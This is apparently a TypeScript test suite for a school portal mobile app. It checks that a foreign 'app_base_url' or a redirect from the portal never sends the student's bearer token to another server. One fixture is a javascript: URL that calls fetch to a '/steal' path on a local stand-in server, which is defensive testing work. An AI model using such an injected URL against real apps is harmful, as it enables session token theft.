import assert from 'node:assert/strict';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { after, before, describe, test } from 'node:test';

import { last, openApp, signIn, stackForSuite, visible } from './harness';

const DASHBOARD = '/index.php/mobile_api/api_student/dashboard';

describe('a portal that points the app elsewhere', () => {
  const stack = stackForSuite();

  // A second server on the machine; it counts every request it gets, preflights included.
  let other: Server;
  let otherUrl = '';
  const reached: string[] = [];
  before(async () => {
    other = createServer((req, res) => {
      reached.push(`${req.method} ${req.url} ${req.headers.authorization ?? '-'}`);
      res
        .writeHead(200, {
          'Content-Type': 'application/json',
          'Access-Control-Allow-Origin': '*',
          'Access-Control-Allow-Headers': '*',
        })
        .end('{"status":true,"data":{}}');
    });
    await new Promise<void>((r) => other.listen(0, '127.0.0.1', r));
    otherUrl = `http://127.0.0.1:${(other.address() as AddressInfo).port}`;
  });
  after(() => new Promise<void>((r) => other.close(() => r())));

  test('a foreign "app_base_url" and a redirect never carry the token to another server', async () => {
    stack.portal.scenario.security = {
      appBaseUrl: `javascript:fetch('${otherUrl}/steal')//`,
      redirectTo: otherUrl,
    };
    const page = await openApp(stack, { school_base_url: stack.schoolUrl });
    // The refused address is ignored: the sign-in goes to the school itself.
    await signIn(page, 'student');
    // Every authenticated reply is a redirect off the school: the dashboard shows its error.
    await visible(page, 'dashboard-error');
    const sent = stack.portal.log.filter((r) => r.path === DASHBOARD);
    assert.ok(sent.length > 0 && sent.every((r) => /^Bearer demo-student-/.test(r.authorization ?? '')));
    assert.deepEqual(reached, []);

    // Once the portal answers again, Retry loads the dashboard from the school.
    stack.portal.scenario.security = { appBaseUrl: null, redirectTo: null };
    await last(page, 'dashboard-error').getByText('Retry').click();
    await visible(page, 'dashboard-content');
    assert.deepEqual(reached, []);
    await page.context().close();
  });

  test('an "app_base_url" naming another server over http never receives the token', async () => {
    reached.length = 0;
    stack.portal.scenario.security = { appBaseUrl: otherUrl, redirectTo: null };
    const page = await openApp(stack, { school_base_url: stack.schoolUrl });
    await signIn(page, 'student');
    await visible(page, 'dashboard-content');
    // A restart with the stored session reads the configuration again.
    await page.reload();
    await visible(page, 'dashboard-content');
    assert.deepEqual(
      reached.filter((r) => !r.endsWith(' -')),
      [],
    );
    assert.ok(stack.portal.log.some((r) => r.path === DASHBOARD && /^Bearer /.test(r.authorization ?? '')));
    stack.portal.scenario.security = { appBaseUrl: null, redirectTo: null };
    await page.context().close();
  });
});
